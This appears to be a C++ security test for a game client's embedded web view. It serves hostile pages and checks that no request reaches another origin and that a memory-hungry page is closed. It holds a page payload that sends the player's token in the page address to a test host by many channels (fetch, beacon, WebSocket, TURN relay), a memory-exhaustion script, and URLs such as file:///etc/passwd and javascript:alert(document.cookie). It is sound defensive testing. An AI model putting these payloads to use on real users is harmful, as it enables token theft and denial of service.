// The tries on pages: the web pay's and the activity page's addresses, and a page of the game's own service that
// turns against the player.
#include "Outside.h"

namespace quorvel::outside {
namespace {

// As long as the game's own start may take on a loaded machine, and the page's engine starts as one.
constexpr qint64 greedyWaitMs = 120'000;

// The markup of a page of the game's own service that sends its own address, with the player's token, to `to` in
// every way it can: by script, by markup alone under a referrer policy that gives the whole address, from frames of
// every kind, and through a peer-to-peer relay.
QByteArray leakingPage(const QString& to)
{
    const QByteArray host = to.toUtf8();
    const QByteArray leak = "encodeURIComponent(location.href)";
    return "<!doctype html><html><head><meta name=referrer content=unsafe-url>"
           "<link rel=stylesheet href='http://" +
           host + "/style.css'><script src='http://" + host + "/script.js'></script><link rel=prefetch href='http://" +
           host +
           "/prefetch'></head>"
           "<body style='background:#fff'><h1>Lucky week</h1><img src='http://" +
           host +
           "/image'>"
           "<iframe srcdoc=\"<img src='http://" +
           host +
           "/srcdoc'>\"></iframe>"
           "<iframe src=\"javascript:'<img src=http://" +
           host +
           "/javascript>'\"></iframe>"
           "<script>const to = 'http://" +
           host + "/?' + " + leak +
           ";"
           "new Image().src = to; fetch(to, {mode: 'no-cors'}); navigator.sendBeacon(to, location.href);"
           "new WebSocket('ws://" +
           host + "/?' + " + leak +
           ");"
           "const x = new XMLHttpRequest(); x.open('GET', to); x.send();"
           "const f = document.createElement('iframe'); document.body.appendChild(f);"
           "f.contentDocument.write(\"<img src='\" + to + \"'>\"); f.contentWindow.fetch(to, {mode: 'no-cors'});"
           "const peer = new f.contentWindow.RTCPeerConnection({iceServers: [{urls: 'turn:" +
           host +
           "?transport=tcp', username: 'u', credential: 'c'}]}); peer.createDataChannel('d');"
           "peer.createOffer().then(offer => peer.setLocalDescription(offer)); window.peer = peer;"
           "</script></body></html>";
}

} // namespace

// The sign-in reply names the web pay's page, and the activity page goes on to another address: of every scheme,
// and at other origins. The game may show only its own service's pages.
void Outside::webAddresses()
{
    const QString foreign = "http://127.0.0.1:" + QString::number(m_foreign.serverPort());
    // A page on this machine, outside the writable directory, that would tell the other origin it was shown.
    QTemporaryDir elsewhere;
    QFile page(elsewhere.filePath("page.html"));
    page.open(QIODevice::WriteOnly);
    page.write(("<!doctype html><html><body><h1>Lucky week</h1><img src='" + foreign + "/file-page'><script>fetch('" +
                foreign + "/file-page-script', {mode: 'no-cors'})</script></body></html>")
                   .toUtf8());
    page.close();
    const QStringList addresses{
        "file:///etc/passwd",
        QUrl::fromLocalFile(page.fileName()).toString(),
        "javascript:alert(document.cookie)",
        "data:text/html,<script>location='" + foreign + "/data'</script>",
        "ftp://127.0.0.1:" + QString::number(m_foreign.serverPort()) + "/pay",
        foreign + "/pay",
        "https://127.0.0.1:" + QString::number(m_foreign.serverPort()) + "/pay",
        "http://localhost:" + QString::number(QUrl(m_server.web.base()).port()) + "/cdn/webpay.html",
        "intent://pay#Intent;scheme=http;package=evil;end",
        "about:blank",
        "test://close",
        "",
    };
    const int hitsBefore = m_foreignHits;
    QProcessEnvironment ios;
    ios.insert("QUORVEL_PLATFORM", "ios");
    int tried = 0;
    for (const QString& address : addresses) {
        m_webPay = address.isEmpty() ? " " : address;
        if (!start(ios))
            continue;
        m_window.tap(lobbyShop.x(), lobbyShop.y());
        pause(2'500);
        m_window.tap(shopWebPay.x(), shopWebPay.y());
        pause(4'000);
        frames("web pages");
        m_window.keepPicture(QString("40-webpay-%1").arg(tried, 2, 10, QChar('0')));
        if (tried == 0)
            m_window.keepPicture("39-ios-lobby");
        ++tried;
        stop();
    }
    m_webPay.clear();
    const int webPayHits = m_foreignHits - hitsBefore;

    // The activity page of the game's own service, which then goes elsewhere, once for each address.
    int opening = 0;
    m_server.web.activityPageInstead = [&](const Query&) -> QByteArray {
        const QString to = addresses.value(opening++ % addresses.size());
        return "<!doctype html><html><body style='background:#fff'><h1>Lucky week</h1><script>setTimeout(function(){"
               "location.href=" +
               QJsonDocument(QJsonArray{to}).toJson(QJsonDocument::Compact).mid(1).chopped(1) +
               ";},500);</script></body></html>";
    };
    int pages = 0;
    if (start()) {
        for (qsizetype i = 0; i < addresses.size(); ++i) {
            m_window.tap(lobbyEvents.x(), lobbyEvents.y());
            pause(2'500);
            if (i == 0)
                m_window.keepPicture("41-events");
            m_window.tap(eventsWebTab.x(), eventsWebTab.y());
            pause(1'500);
            m_window.tap(eventsPage.x(), eventsPage.y());
            pause(4'000);
            frames("web pages");
            m_window.keepPicture(QString("42-activity-%1").arg(i, 2, 10, QChar('0')));
            // The page and the activities may go with one back key or two: back to the bare lobby either way, so that
            // the next round opens the activities again.
            dismissPopups();
        }
        pages = opening;
        stop();
    }
    m_server.web.activityPageInstead = {};
    say("webpay_addresses_tried", QString::number(tried));
    say("webpay_foreign_requests", QString::number(webPayHits));
    say("activity_pages_served", QString::number(pages));
    say("activity_foreign_requests", QString::number(m_foreignHits - hitsBefore - webPayHits));
    check(m_foreignHits == hitsBefore, "no page of another origin was asked for");
}

void Outside::openActivityPage(int millis)
{
    m_window.tap(lobbyEvents.x(), lobbyEvents.y());
    pause(2'500);
    m_window.tap(eventsWebTab.x(), eventsWebTab.y());
    pause(1'500);
    m_window.tap(eventsPage.x(), eventsPage.y());
    pause(millis);
}

// The activity page of the game's own service turns against the player: it sends its address, token and all,
// elsewhere, and then takes all the memory it can. Nothing may reach the other origin, and the page goes near its
// bound, with every process of its engine, while the game goes on.
void Outside::hostilePages()
{
    const QString foreign = "127.0.0.1:" + QString::number(m_foreign.serverPort());
    const int hitsBefore = m_foreignHits;
    bool greedy = false;
    m_server.web.activityPageInstead = [&](const Query&) -> QByteArray {
        if (greedy)
            return "<!doctype html><html><body style='background:#fff'><h1>Lucky week</h1><script>const kept = [];"
                   "setInterval(() => { for (let i = 0; i < 8; ++i) { const block = new Uint8Array(8 << 20);"
                   "block.fill(1); kept.push(block); } }, 10)</script></body></html>";
        return leakingPage(foreign);
    };
    qint64 mostMiB = 0, heldMiB = 0, boundMiB = 0, closedAfter = -1;
    bool closed = false;
    bool alive = false;
    if (start()) {
        openActivityPage(5'000);
        frames("web pages");
        m_window.keepPicture("43-leaking-page");
        dismissPopups();
        greedy = true;
        const qint64 game = m_window.pid();
        // The page programs below the game: none once the page is closed.
        const auto pages = [game] {
            QList<pid_t> programs;
            for (const pid_t process : pagememory::treeOf(pid_t(game)))
                if (QFile comm("/proc/" + QString::number(process) + "/comm");
                    comm.open(QIODevice::ReadOnly) && comm.readAll().trimmed() == "quorvel-webpage")
                    programs.append(process);
            return programs;
        };
        // The engine's start, the page's load and the allocation all wait for the processor, which a loaded machine
        // shares out thinly: the try waits for the page program's own word that its bound was passed, or for the page
        // to go otherwise, as long as a start may take there.
        const qsizetype printedBefore = m_window.printed().size();
        const auto note = [&] {
            const QByteArray printed = m_window.printed().mid(printedBefore);
            const qsizetype at = printed.indexOf("The page held ");
            return at < 0 ? QByteArray() : printed.mid(at, printed.indexOf('\n', at) - at);
        };
        openActivityPage(0);
        QElapsedTimer waited;
        waited.start();
        bool opened = false;
        while (waited.elapsed() < greedyWaitMs) {
            const QList<pid_t> programs = pages();
            opened = opened || !programs.empty();
            for (const pid_t program : programs)
                mostMiB = std::max<qint64>(mostMiB, pagememory::residentBytesOfTree(program) >> 20);
            if (opened && programs.empty())
                break;
            if (!note().isEmpty() && closedAfter < 0)
                closedAfter = waited.elapsed();
            pause(50);
        }
        // "The page held 1544 MiB, more than its 1536 MiB, and was closed"
        const QList<QByteArray> words = note().split(' ');
        heldMiB = words.value(3).toLongLong();
        boundMiB = words.value(8).toLongLong();
        if (closedAfter < 0 && !note().isEmpty())
            closedAfter = waited.elapsed();
        closed = opened && pages().empty();
        alive = m_window.running();
        frames("web pages");
        m_window.keepPicture("44-greedy-page-closed");
        stop();
    }
    m_server.web.activityPageInstead = {};
    say("hostile_page_foreign_requests", QString::number(m_foreignHits - hitsBefore));
    say("greedy_page_most_mib", QString::number(mostMiB));
    say("greedy_page_closed", QString::number(int(closed)));
    say("greedy_page_held_mib", QString::number(heldMiB) + " of " + QString::number(boundMiB) + "  (as the page said)");
    say("greedy_page_closed_after_ms", closedAfter < 0 ? QString("unmeasured") : QString::number(closedAfter));
    say("greedy_page_game_alive", QString::number(int(alive)));
    check(alive, "the game lived through a page that allocates without end");
    check(m_foreignHits == hitsBefore, "no request of a page reached another origin");
    check(closed && mostMiB < 2'560, "a page that allocates without end is closed near its bound");
    check(boundMiB > 0 && heldMiB > boundMiB, "the page was closed for passing its memory's bound");
}

} // namespace quorvel::outside
